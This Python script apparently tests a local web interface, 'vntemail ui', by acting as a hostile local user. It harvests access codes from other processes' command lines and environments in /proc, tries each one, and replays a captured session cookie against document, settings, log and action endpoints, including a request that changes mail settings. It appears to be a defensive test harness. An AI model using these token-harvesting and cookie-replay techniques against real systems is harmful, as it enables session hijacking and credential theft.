#!/usr/bin/python3
"""Another local user against `vntemail ui` (run as `nobody`): reads every command line and
environment it can in /proc, tries each address code found, replays the session cookie that a
server of its own collected, and prints what it got as JSON (one object per try).

Usage: local_attacker.py PORT COOKIE_FILE"""
import glob
import http.client
import json
import re
import sys
import urllib.parse

CODE = re.compile(rb"jeton=([A-Za-z0-9_-]{16,})")


def found_codes():
    codes = set()
    readable = 0
    for path in glob.glob("/proc/[0-9]*/cmdline") + glob.glob("/proc/[0-9]*/environ"):
        try:
            with open(path, "rb") as f:
                data = f.read()
        except OSError:
            continue
        readable += 1
        codes.update(m.decode() for m in CODE.findall(data))
    return sorted(codes), readable


def ask(port, method, path, headers, body=None):
    conn = http.client.HTTPConnection("127.0.0.1", port, timeout=10)
    try:
        conn.request(method, path, body=body, headers=dict(headers, Host="127.0.0.1:%d" % port))
        resp = conn.getresponse()
        return {"status": resp.status, "set_cookie": resp.getheader("Set-Cookie") or "",
                "body": resp.read().decode("utf-8", "replace")}
    except (OSError, http.client.HTTPException) as e:  # a connection refused or cut gets nothing
        return {"status": 0, "set_cookie": "", "body": "", "error": str(e)}
    finally:
        conn.close()


def main():
    port = int(sys.argv[1])
    with open(sys.argv[2], encoding="utf-8") as f:
        cookie = f.read().strip()
    codes, readable = found_codes()
    tries = []
    for code in codes:
        tries.append(dict(ask(port, "GET", "/?jeton=" + code, {}), what="code " + code[:6] + "…"))
    origin = "http://127.0.0.1:%d" % port
    form = urllib.parse.urlencode({"voie": "SMTP", "serveur": "127.0.0.1", "port": "1", "securite": "none",
                                   "expediteur": "pirate@exemple.fr"})
    replays = [
        ("GET", "/documents", None, {}),
        ("GET", "/reglages", None, {}),
        ("GET", "/journal", None, {}),
        ("GET", "/api/view?after=0", None, {}),
        ("POST", "/reglages", form, {"Content-Type": "application/x-www-form-urlencoded"}),
        ("POST", "/documents/envoyer", "component=VNTEFAC&ident=F2026-0042",
         {"Content-Type": "application/x-www-form-urlencoded"}),
        ("POST", "/api/action", '{"kind":"close"}', {"Content-Type": "application/json"}),
    ]
    for method, path, body, headers in replays:
        headers = dict(headers, Cookie=cookie, Origin=origin)
        tries.append(dict(ask(port, method, path, headers, body), what="cookie %s %s" % (method, path)))
    print(json.dumps({"codes": len(codes), "readable": readable, "tries": tries}))


if __name__ == "__main__":
    main()
